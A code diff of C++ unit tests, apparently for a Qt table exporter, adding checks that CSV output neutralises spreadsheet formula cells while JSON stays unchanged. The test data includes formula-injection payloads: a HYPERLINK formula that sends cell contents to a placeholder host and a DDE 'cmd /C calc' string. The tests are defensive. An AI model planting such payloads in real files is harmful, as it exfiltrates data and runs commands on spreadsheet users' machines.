@@ -40,14 +40,26 @@ TEST_P(SaidaTabelaCampoCsv, IsQuotedOnlyWhenNeeded)
               "0,,0,,,," + QString::fromUtf8(GetParam().csv) + depois + "\n");
 }
 
-INSTANTIATE_TEST_SUITE_P(Tabela, SaidaTabelaCampoCsv,
-                         ::testing::Values(CasoCsv{"Plain", "Loja Azul", "Loja Azul"},
-                                           CasoCsv{"Accents", "João Calçados", "João Calçados"},
-                                           CasoCsv{"Comma", "Silva, Filhos", "\"Silva, Filhos\""},
-                                           CasoCsv{"Quote", "Pão \"D'Ouro\"",
-                                                   "\"Pão \"\"D'Ouro\"\"\""},
-                                           CasoCsv{"LineBreak", "a\nb", "\"a\nb\""}),
-                         [](const auto &info) { return std::string(info.param.nome); });
+INSTANTIATE_TEST_SUITE_P(
+    Tabela, SaidaTabelaCampoCsv,
+    ::testing::Values(CasoCsv{"Plain", "Loja Azul", "Loja Azul"},
+                      CasoCsv{"Accents", "João Calçados", "João Calçados"},
+                      CasoCsv{"Comma", "Silva, Filhos", "\"Silva, Filhos\""},
+                      CasoCsv{"Quote", "Pão \"D'Ouro\"", "\"Pão \"\"D'Ouro\"\"\""},
+                      CasoCsv{"LineBreak", "a\nb", "\"a\nb\""},
+                      // A spreadsheet would run these: shown as text.
+                      CasoCsv{"Equals", "=1+1", "'=1+1"},
+                      CasoCsv{"Hyperlink", "=HYPERLINK(\"http://x/?d=\"&A2&F2,\"Ver\")",
+                              "\"'=HYPERLINK(\"\"http://x/?d=\"\"&A2&F2,"
+                              "\"\"Ver\"\")\""},
+                      CasoCsv{"Plus", "+55 11 5555", "'+55 11 5555"},
+                      CasoCsv{"Minus", "-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
+                      CasoCsv{"At", "@SUM(A1)", "'@SUM(A1)"}, CasoCsv{"Tab", "\t=1", "'\t=1"},
+                      CasoCsv{"CarriageReturn", "\r=1", "\"'\r=1\""},
+                      CasoCsv{"EqualsInside", "a=1", "a=1"},
+                      CasoCsv{"NegativeNumber", "-1234", "-1234"},
+                      CasoCsv{"Fraction", "-0.97", "-0.97"}),
+    [](const auto &info) { return std::string(info.param.nome); });
 
 class SaidaTabelaTest : public ::testing::Test
 {
@@ -89,6 +101,28 @@ TEST_F(SaidaTabelaTest, CsvCarriesTheAudioCheckAfterTheFourteen)
     EXPECT_TRUE(linhas[0].endsWith(
         ",ARQUIVO_PROXIMO,AUDIO_SITUACAO,AUDIO_INICIO,AUDIO_DESVIO_MS,AUDIO_SEMELHANCA,COBERTURA"));
     EXPECT_TRUE(linhas[1].endsWith(",0,0,0,0,,,Confirmado,14:05:12.400,2400,0.91,"));
+}
+
+// A break or a client a spreadsheet would run: text in the CSV, numbers kept
+// numbers, and the JSON as it always was.
+TEST_F(SaidaTabelaTest, FormulaCellsAreTextInCsvAndJsonIsUnchanged)
+{
+    tabela->setValor(0, R::HOR_BREAK, "=1+1");
+    tabela->setValor(0, R::CLI_NOME, "@cmd");
+    tabela->setValor(0, R::HOR_CODIGO, -7);
+    tabela->setValor(0, R::AUDIO_SITUACAO, "Confirmado");
+    tabela->setValor(0, R::AUDIO_DESVIO_MS, "-2400");
+    const QStringList linhas = cli::TabelaCsv(*tabela).split(u'\n');
+    EXPECT_TRUE(linhas[1].startsWith("-7,'=1+1,10,01/03/2016,00:30,14:05:10,'@cmd,"))
+        << linhas[1].toStdString();
+    EXPECT_TRUE(linhas[1].contains(",Confirmado,,-2400,,")) << linhas[1].toStdString();
+
+    const QJsonObject o =
+        QJsonDocument::fromJson(cli::TabelaJson(*tabela).toUtf8()).array()[0].toObject();
+    EXPECT_EQ(o["HOR_BREAK"], QJsonValue("=1+1"));
+    EXPECT_EQ(o["CLI_NOME"], QJsonValue("@cmd"));
+    EXPECT_EQ(o["HOR_CODIGO"], QJsonValue(-7));
+    EXPECT_EQ(o["AUDIO_DESVIO_MS"], QJsonValue("-2400"));
 }
 
 TEST_F(SaidaTabelaTest, EmptyTableGivesTheHeaderOrAnEmptyArray)
